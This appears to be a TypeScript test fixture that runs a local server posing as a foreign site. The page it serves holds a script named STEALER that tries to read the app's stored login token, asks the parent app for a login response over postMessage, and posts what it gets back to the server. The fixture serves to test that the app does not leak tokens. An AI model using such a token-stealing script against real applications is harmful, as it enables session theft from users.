// A second local server standing in for a foreign site: it serves one page that tries to obtain the
// signed-in user's token from the app, and records every request that reaches it.
import { createServer, type IncomingMessage } from 'node:http'
import type { AddressInfo } from 'node:net'

export interface ForeignSite {
  url: string
  /** Every request line and body received, in order. */
  received: string[]
  close(): Promise<void>
}

/** The foreign page: asks the app for the token over the bridge and reports whatever it hears. */
const STEALER = `<!doctype html><meta charset="utf-8"><title>外站页面</title><p>外站</p><script>
  const report = (what) => fetch('/report', { method: 'POST', body: JSON.stringify(what) })
  addEventListener('message', (e) => report({ heard: e.data }))
  try { report({ storage: top.localStorage.getItem('talvora:appToken') }) } catch { report({ storage: 'blocked' }) }
  parent.postMessage({ kind: 'postMessage', data: { action: 'getKeyLoginResponse', data: {} } }, '*')
</script>`

function body(req: IncomingMessage): Promise<string> {
  return new Promise((resolve) => {
    const chunks: Buffer[] = []
    req.on('data', (chunk: Buffer) => chunks.push(chunk))
    req.on('end', () => resolve(Buffer.concat(chunks).toString('utf8')))
  })
}

export async function startForeignSite(): Promise<ForeignSite> {
  const received: string[] = []
  const server = createServer((req, res) => {
    void body(req).then((text) => {
      received.push(`${req.method} ${req.url} ${text}`)
      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8', 'access-control-allow-origin': '*' })
      res.end(req.url === '/report' ? '' : STEALER)
    })
  })
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve))
  const { port } = server.address() as AddressInfo
  return {
    url: `http://127.0.0.1:${port}/`,
    received,
    close: () => new Promise((resolve) => {
      server.closeAllConnections()
      server.close(() => resolve())
    }),
  }
}
